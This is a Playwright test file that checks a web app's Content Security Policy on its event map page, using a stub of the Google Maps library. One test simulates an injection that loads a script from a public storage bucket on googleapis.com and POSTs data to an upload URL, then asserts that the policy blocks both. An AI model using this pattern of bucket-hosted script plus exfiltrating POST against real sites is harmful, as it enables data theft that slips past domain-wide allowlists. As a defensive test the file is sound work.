import { createRequire } from 'node:module';
import { readFileSync } from 'node:fs';
import type { Page } from '@playwright/test';
import { test, expect, openApp } from './fixtures';
import { buildApp, HOST, serve, stop } from './hosting';

// The machine has no way out: the map library is a stand-in served at the library's own address,
// which does what the library does in the page as its guides describe it (it evaluates code,
// starts a blob: worker, loads its Roboto style sheet and font, its tiles and pictures, asks its
// geocoding service and reports its timings), each at the host the library uses for it. The
// page's policy must let every one of them through, and nothing else of those domains.
const FAKE_LIBRARY = `(() => {
  const maps = google.maps;
  const callback = new URL(document.currentScript.src).searchParams.get('callback').split('.').pop();
  new Function('return 1')();
  new Worker(URL.createObjectURL(new Blob(['self.close()'], { type: 'text/javascript' })));
  const sheet = document.createElement('link');
  sheet.rel = 'stylesheet';
  // Readable by the page: the accessibility checker would fetch an unreadable one again itself.
  sheet.crossOrigin = 'anonymous';
  sheet.href = 'https://fonts.googleapis.com/css?family=Roboto:300,400,500,700&display=swap';
  sheet.onload = () => document.fonts.load('16px "Roboto Mapa"');
  document.head.append(sheet);
  class Map {
    constructor(area) {
      this.area = area;
      this.tile = new Image();
      this.tile.alt = '';
      this.tile.className = 'fake-tile';
      this.tile.src = 'https://maps.googleapis.com/maps/vt?pb=!1m5!1m4!1i16';
      const logo = new Image();
      logo.alt = 'Google';
      logo.src = 'https://maps.gstatic.com/mapfiles/api-3/images/google_white5.png';
      area.append(this.tile, logo);
      fetch('https://mapsresources-pa.googleapis.com/v1/featureMaps?key=x').catch(() => undefined);
      navigator.sendBeacon('https://csi.gstatic.com/csi?v=3&action=apiboot2');
    }
    addListener(name, handler) {
      if (name === 'tilesloaded') this.tile.decode().then(handler);
    }
    setCenter(position) {
      this.center = position;
    }
  }
  class Geocoder {
    geocode(request, done) {
      fetch('https://maps.googleapis.com/maps/api/js/GeocodeService.Search?4s' + encodeURIComponent(request.address))
        .then((reply) => reply.json())
        .then((found) => done([{ geometry: { location: found.location } }], 'OK'));
    }
  }
  class Marker {
    constructor(options) {
      this.title = options.title;
    }
    addListener() {}
  }
  class InfoWindow {
    constructor(options) {
      this.content = options.content;
    }
    open(map) {
      const box = document.createElement('div');
      box.className = 'fake-info-window';
      box.innerHTML = this.content;
      map.area.append(box);
    }
  }
  class Size {}
  Object.assign(maps, { Map, Geocoder, Marker, InfoWindow, Size, MapTypeId: { ROADMAP: 'roadmap' }, version: '3.teste', importLibrary: async () => maps });
  maps[callback]();
})();`;

const PNG = readFileSync(new URL('./fixtures/mural-foto.png', import.meta.url));
const FONT = readFileSync(createRequire(import.meta.url).resolve('@fontsource-variable/roboto/files/roboto-latin-wght-normal.woff2'));

/** The library's hosts, answered by the stand-in; returns the host of each request that reached them. */
async function fakeMapsLibrary(page: Page): Promise<string[]> {
  const reached: string[] = [];
  const answer = (contentType: string, body: string | Buffer) => ({ status: 200, contentType, body, headers: { 'access-control-allow-origin': '*' } });
  await page.route(/^https:\/\/[^/]*(googleapis|gstatic)\.com\//, async (route) => {
    const url = new URL(route.request().url());
    reached.push(url.hostname);
    if (url.hostname === 'maps.googleapis.com' && url.pathname === '/maps/api/js') return route.fulfill(answer('text/javascript', FAKE_LIBRARY));
    if (url.pathname.includes('GeocodeService')) return route.fulfill(answer('application/json', JSON.stringify({ location: { lat: -23.5660, lng: -46.6709 } })));
    if (url.hostname === 'fonts.googleapis.com') {
      return route.fulfill(answer('text/css', "@font-face { font-family: 'Roboto Mapa'; src: url(https://fonts.gstatic.com/s/roboto/v30/roboto.woff2) format('woff2'); }"));
    }
    if (url.hostname === 'fonts.gstatic.com') return route.fulfill(answer('font/woff2', FONT));
    if (url.hostname === 'storage.googleapis.com') return route.fulfill(answer('text/javascript', 'window.__tracked = true;'));
    if (url.hostname === 'csi.gstatic.com') return route.fulfill({ status: 204 });
    if (url.hostname === 'mapsresources-pa.googleapis.com') return route.fulfill(answer('application/json', '{}'));
    return route.fulfill(answer('image/png', PNG));
  });
  return reached;
}

const violations = (page: Page) => page.evaluate(() => (window as unknown as { cspViolations: { directive: string; source: string }[] }).cspViolations);

async function openMap(page: Page, origin = '') {
  await openApp(page, `${origin}/`);
  await page.getByRole('tab', { name: 'Evento' }).click();
  await page.locator('page-event .event-place').click();
  const map = page.locator('page-map');
  await expect(map.locator('.kit-title')).toHaveText('Local do Evento');
  return map;
}

test('with a key the map draws the venue under the page\'s policy, and a script of a storage bucket on googleapis.com is refused', async ({ page, demo }) => {
  void demo;
  const dir = buildApp('maps', { VITE_MAPS_API_KEY: 'chave-de-teste' });
  const server = await serve({ current: dir });
  try {
    const reached = await fakeMapsLibrary(page);
    const refused: string[] = [];
    await page.exposeFunction('__refused', (uri: string) => void refused.push(uri));
    await page.addInitScript(() =>
      document.addEventListener('securitypolicyviolation', (e) => (window as unknown as { __refused: (u: string) => void }).__refused(`${e.effectiveDirective} ${e.blockedURI}`)),
    );
    const map = await openMap(page, HOST);
    await expect(map.locator('.fake-info-window')).toContainText('Centro de Convenções Rebouças');
    await expect(map.locator('.map-note')).toHaveCount(0);
    await expect.poll(() => [...new Set(reached)].sort()).toEqual([
      'csi.gstatic.com',
      'fonts.googleapis.com',
      'fonts.gstatic.com',
      'maps.googleapis.com',
      'maps.gstatic.com',
      'mapsresources-pa.googleapis.com',
    ]);
    expect(await violations(page)).toEqual([]);
    expect(refused).toEqual([]);

    // One injection past the sanitiser: a script anyone can publish on googleapis.com, and a
    // connection to send what it read.
    const outcome = await page.evaluate(async () => {
      const script = await new Promise<string>((resolve) => {
        const tag = document.createElement('script');
        tag.src = 'https://storage.googleapis.com/um-balde/rastreio.js';
        tag.onload = () => resolve('ran');
        tag.onerror = () => resolve('refused');
        document.head.append(tag);
      });
      const sent = await fetch('https://storage.googleapis.com/upload/storage/v1/b/um-balde/o?name=lido', { method: 'POST', body: 'dados' }).then(
        () => 'sent',
        () => 'refused',
      );
      return { script, sent, tracked: (window as unknown as { __tracked?: boolean }).__tracked === true };
    });
    expect(outcome).toEqual({ script: 'refused', sent: 'refused', tracked: false });
    await expect.poll(() => refused.sort()).toEqual([
      'connect-src https://storage.googleapis.com/upload/storage/v1/b/um-balde/o?name=lido',
      'script-src-elem https://storage.googleapis.com/um-balde/rastreio.js',
    ]);
    expect(reached).not.toContain('storage.googleapis.com');
    // Those two were the point: the journey's own check of the policy looks at the rest.
    await page.evaluate(() => (window as unknown as { cspViolations: unknown[] }).cspViolations.splice(0));
  } finally {
    await stop(server);
  }
});

test('without a key the map page shows the address instead, with no report of the page\'s policy', async ({ page, demo }) => {
  void demo;
  const reached = await fakeMapsLibrary(page);
  const map = await openMap(page);
  await expect(map.locator('.map-note')).toHaveText('Mapa indisponível no momento.');
  await expect(map.locator('.map-address')).toHaveText('Centro de Convenções Rebouças, Av. Rebouças, 600 - Pinheiros, São Paulo - SP');
  expect(reached).toEqual([]);
  expect(await violations(page)).toEqual([]);
});
